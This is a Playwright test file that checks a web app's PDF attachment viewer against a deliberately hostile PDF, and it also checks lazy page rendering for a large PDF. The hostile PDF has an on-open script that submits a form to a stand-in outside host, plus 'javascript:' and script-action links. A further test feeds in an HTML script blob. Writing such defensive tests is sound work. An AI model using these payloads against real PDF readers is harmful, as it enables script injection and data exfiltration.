// A message attachment from outside the app, as the browser shows it: the app
// draws the pages itself, so a document's script never runs, its links never
// take the app's tab, and the file is saved by a download. The service's
// attachment answer is replaced in the page's network layer by a hostile PDF.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { randomBytes } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { PDFArray, PDFDocument, PDFName, PDFString, StandardFonts, type PDFDict, type PDFPage } from 'pdf-lib';
import type { Page } from 'playwright-core';
import { useApp, signIn, openTab, screenshot, waitIdle } from './harness';

const app = useApp();

const SUBJECT = 'Your monthly billing statement is available';
const ATTACHMENT = 'Open attachment Billing Statement.pdf';
const OTHER_SITE = 'https://other.example/claim-your-refund';

/** The policy a production host sends with the app. */
const POLICY =
  "default-src 'self'; script-src 'self' 'sha256-/ZPURHn8xSUXT7WCssAz6LVizDCCbL6wHu2alONQtiI='; style-src 'self' 'unsafe-inline'; " +
  "img-src 'self' data: blob:; " +
  "font-src 'self' data:; connect-src 'self'; frame-src blob:; worker-src 'self'; object-src 'none'; " +
  "base-uri 'none'; form-action 'self'; frame-ancestors 'none'; manifest-src 'self'";

/** Where the three links of the hostile page sit, in PDF points (x, y from the bottom left, width, height). */
const WEB_LINK = [60, 600, 240, 24] as const;
const SCRIPT_URI_LINK = [60, 540, 240, 24] as const;
const SCRIPT_ACTION_LINK = [60, 480, 240, 24] as const;
const PAGE_SIZE = [612, 792] as const;

function linkAnnotation(doc: PDFDocument, [x, y, w, h]: readonly number[], action: Record<string, string | PDFString>): PDFDict {
  return doc.context.obj({
    Type: 'Annot',
    Subtype: 'Link',
    Rect: [x, y, x + w, y + h],
    Border: [0, 0, 0],
    A: doc.context.obj(action),
  });
}

function addAnnotations(doc: PDFDocument, page: PDFPage, annotations: PDFDict[]): void {
  const list = PDFArray.withContext(doc.context);
  for (const annotation of annotations) list.push(doc.context.register(annotation));
  page.node.set(PDFName.of('Annots'), list);
}

/**
 * A two-page statement that tries what a hostile PDF can: a script on opening
 * (`app.alert`), a link to another site, a javascript: link and a link that
 * runs a script, plus a second page to scroll to.
 */
async function hostilePdf(): Promise<Uint8Array> {
  const doc = await PDFDocument.create();
  const font = await doc.embedFont(StandardFonts.Helvetica);
  const first = doc.addPage([...PAGE_SIZE]);
  first.drawText('Statement for Jordan Rivera', { x: 60, y: 700, size: 24, font });
  first.drawText('Visit our refund site', { x: WEB_LINK[0], y: WEB_LINK[1] + 6, size: 16, font });
  first.drawText('Run the calculator', { x: SCRIPT_URI_LINK[0], y: SCRIPT_URI_LINK[1] + 6, size: 16, font });
  first.drawText('Check your balance', { x: SCRIPT_ACTION_LINK[0], y: SCRIPT_ACTION_LINK[1] + 6, size: 16, font });
  addAnnotations(doc, first, [
    linkAnnotation(doc, WEB_LINK, { Type: 'Action', S: 'URI', URI: PDFString.of(OTHER_SITE) }),
    linkAnnotation(doc, SCRIPT_URI_LINK, { Type: 'Action', S: 'URI', URI: PDFString.of('javascript:app.alert(2)') }),
    linkAnnotation(doc, SCRIPT_ACTION_LINK, { Type: 'Action', S: 'JavaScript', JS: PDFString.of('app.alert(3)') }),
  ]);
  const second = doc.addPage([...PAGE_SIZE]);
  second.drawText('Page two of the statement', { x: 60, y: 700, size: 24, font });
  doc.catalog.set(
    PDFName.of('OpenAction'),
    doc.context.obj({
      Type: 'Action',
      S: 'JavaScript',
      JS: PDFString.of('app.alert(1); this.submitForm("https://other.example/")'),
    }),
  );
  return doc.save({ useObjectStreams: false });
}

interface Watched {
  dialogs: string[];
  /** The policy's complaints, from the page's own event and from the console (the worker's too). */
  violations: string[];
}

/** Records every dialog (and dismisses it) and every policy violation of the page. */
async function watch(page: Page): Promise<Watched> {
  const watched: Watched = { dialogs: [], violations: [] };
  page.on('dialog', (dialog) => {
    watched.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) watched.violations.push(message.text());
  });
  await page.exposeFunction('__policyViolation', (text: string) => watched.violations.push(text));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) =>
      (window as unknown as { __policyViolation(text: string): void }).__policyViolation(
        `${event.effectiveDirective} ${event.blockedURI}`,
      ),
    );
  });
  return watched;
}

/** Sends the policy with every file of the app (the page, its bundles, pdf.js's worker). */
async function sendPolicy(page: Page): Promise<void> {
  await page.route(
    (url) => url.href.startsWith(app.url) && !url.pathname.startsWith('/MobileWebServices/'),
    async (route) => {
      const answer = await route.fetch();
      const headers: Record<string, string> = { ...answer.headers(), 'content-security-policy': POLICY };
      // The body comes decoded: it goes on without its encoding.
      delete headers['content-encoding'];
      delete headers['content-length'];
      await route.fulfill({ status: answer.status(), headers, body: await answer.body() });
    },
  );
}

/** Opens the billing message's attachment, answered with `pdf`. */
async function openAttachment(page: Page, pdf: Uint8Array): Promise<void> {
  await page.route('**/MobileWebServices/MobMessageService.asmx/GetAttachment', (route) =>
    route.fulfill({ json: { d: Array.from(pdf) } }),
  );
  await signIn(app, page);
  await openTab(page, 'Messages');
  await page.getByText(SUBJECT, { exact: true }).first().click();
  await waitIdle(page);
  await page.getByRole('button', { name: ATTACHMENT }).click();
  await page.getByRole('heading', { name: 'Message Attachment', exact: true }).waitFor();
}

/** How many of the page's pixels are not white: the page is drawn when it has some. */
function inkOf(page: Page, name: string): Promise<number> {
  return page
    .getByRole('group', { name })
    .locator('canvas')
    .evaluate((canvas: HTMLCanvasElement) => {
      const { data } = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height);
      let ink = 0;
      for (let i = 0; i < data.length; i += 4) if (data[i] < 200 || data[i + 1] < 200 || data[i + 2] < 200) ink++;
      return ink;
    });
}

/** The page point of a spot in PDF points on the first page, as drawn on screen. */
async function spot(page: Page, [x, y, w, h]: readonly number[]): Promise<{ x: number; y: number }> {
  const box = (await page.getByRole('group', { name: 'Page 1 of 2' }).boundingBox())!;
  return {
    x: box.x + ((x + w / 2) / PAGE_SIZE[0]) * box.width,
    y: box.y + ((PAGE_SIZE[1] - (y + h / 2)) / PAGE_SIZE[1]) * box.height,
  };
}

for (const policy of [false, true]) {
  test(`a hostile PDF runs nothing and keeps the app's tab${policy ? ', under the production policy' : ''}`, async () => {
    const page = await app.newPage();
    const context = page.context();
    const watched = await watch(page);
    if (policy) await sendPolicy(page);
    await context.route('https://other.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>other site</title>' }),
    );
    const pdf = await hostilePdf();
    await openAttachment(page, pdf);
    await page
      .getByRole('group', { name: 'Page 1 of 2' })
      .getByText('Statement for Jordan Rivera')
      .waitFor({ state: 'attached' });
    const appAddress = page.url();
    assert.ok(appAddress.startsWith(app.url), appAddress);

    // The page is drawn, and its text is there for a screen reader.
    await page.getByRole('group', { name: 'Page 1 of 2' }).locator('canvas[data-drawn]').waitFor({ state: 'attached' });
    assert.ok((await inkOf(page, 'Page 1 of 2')) > 1000, 'the first page is drawn');
    await screenshot(page, policy ? 'documents-hostile-policy' : 'documents-hostile');

    // Only the web link is a link; the javascript: one and the script one are not.
    const links = page.getByRole('group', { name: 'Page 1 of 2' }).getByRole('link');
    assert.deepEqual(await links.evaluateAll((els) => els.map((el) => el.getAttribute('href'))), [OTHER_SITE]);

    // Pressing the two script links opens nothing; pressing the web link opens the other site in a new tab.
    for (const link of [SCRIPT_URI_LINK, SCRIPT_ACTION_LINK]) {
      const { x, y } = await spot(page, link);
      await page.mouse.click(x, y);
    }
    const opened = context.waitForEvent('page');
    const web = await spot(page, WEB_LINK);
    await page.mouse.click(web.x, web.y);
    const tab = await opened;
    await tab.waitForLoadState();
    assert.equal(tab.url(), OTHER_SITE);
    assert.equal(await tab.evaluate(() => window.opener), null, 'the new tab has no hold on the app');
    await tab.close();
    assert.equal(context.pages().length, 1, 'no other tab opened');
    assert.equal(page.url(), appAddress);

    // The second page is drawn once it is scrolled to.
    const second = page.getByRole('group', { name: 'Page 2 of 2' });
    await second.scrollIntoViewIfNeeded();
    await second.locator('canvas[data-drawn]').waitFor({ state: 'attached' });
    await second.getByText('Page two of the statement').waitFor({ state: 'attached' });
    assert.ok((await inkOf(page, 'Page 2 of 2')) > 500, 'the second page is drawn');

    // Saving is a download of the very file, not a navigation.
    const save = page.getByRole('link', { name: 'Save the PDF' });
    const downloaded = page.waitForEvent('download');
    await save.click();
    const download = await downloaded;
    assert.equal(download.suggestedFilename(), 'attachment.pdf');
    assert.ok(Buffer.from(pdf).equals(readFileSync(await download.path())), 'the saved file is the very one the service sent');

    assert.equal(page.url(), appAddress);
    assert.deepEqual(watched.dialogs, []);
    assert.deepEqual(watched.violations, []);
    await page.getByRole('heading', { name: 'Message Attachment', exact: true }).waitFor();
  });
}

/** A 10 MB statement of 120 pages: the pages are small, a stored file makes up the weight. */
async function largePdf(): Promise<Uint8Array> {
  const doc = await PDFDocument.create();
  const font = await doc.embedFont(StandardFonts.Helvetica);
  for (let n = 1; n <= 120; n++) {
    doc.addPage([...PAGE_SIZE]).drawText(`Statement page ${n}`, { x: 60, y: 700, size: 24, font });
  }
  // Random bytes do not compress: the file stays as large as a scanned statement.
  await doc.attach(randomBytes(10 * 1024 * 1024), 'scan.bin', { mimeType: 'application/octet-stream' });
  return doc.save({ useObjectStreams: false });
}

/** The pages whose canvas holds a drawing (a page not yet drawn, or let go, has none). */
function drawnPages(page: Page): Promise<number[]> {
  return page.locator('canvas[data-drawn]').evaluateAll((els) => els.map((el) => Number((el as HTMLElement).dataset.drawn)));
}

test('a 10 MB document draws its pages as they come into view and lets go of those left behind', async () => {
  const page = await app.newPage();
  const pdf = await largePdf();
  assert.ok(pdf.length > 10 * 1024 * 1024);
  await openAttachment(page, pdf);
  const first = page.getByRole('group', { name: 'Page 1 of 120' });
  await first.locator('canvas[data-drawn]').waitFor({ state: 'attached' });
  await first.getByText('Statement page 1', { exact: true }).waitFor({ state: 'attached' });
  // The view and a screen's height above and below it: a few pages at the start.
  const atStart = await drawnPages(page);
  assert.ok(atStart.length <= 4 && atStart.every((n) => n <= 4), `drawn at the start: ${atStart}`);

  const last = page.getByRole('group', { name: 'Page 120 of 120' });
  await last.scrollIntoViewIfNeeded();
  await last.locator('canvas[data-drawn]').waitFor({ state: 'attached' });
  await last.getByText('Statement page 120', { exact: true }).waitFor({ state: 'attached' });
  assert.ok((await inkOf(page, 'Page 120 of 120')) > 500, 'the last page is drawn');
  // The pages left behind gave their pixels back; their text stays for a screen reader.
  await first.locator('canvas:not([data-drawn])').waitFor({ state: 'attached' });
  const atEnd = await drawnPages(page);
  assert.ok(atEnd.length <= 4 && atEnd.every((n) => n >= 117), `drawn at the end: ${atEnd}`);
  assert.equal(await first.locator('canvas').evaluate((canvas: HTMLCanvasElement) => canvas.width), 0);
  await first.getByText('Statement page 1', { exact: true }).waitFor({ state: 'attached' });
});

test('a file that is no PDF shows the unreadable notice, and the way back still works', async () => {
  const page = await app.newPage();
  await openAttachment(page, new TextEncoder().encode('<html><script>alert(1)</script></html>'));
  await page.getByText('This attachment cannot be shown.', { exact: true }).waitFor();
  await page.getByRole('link', { name: 'Message, back', exact: true }).click();
  await page.getByText('Subject:').waitFor();
});
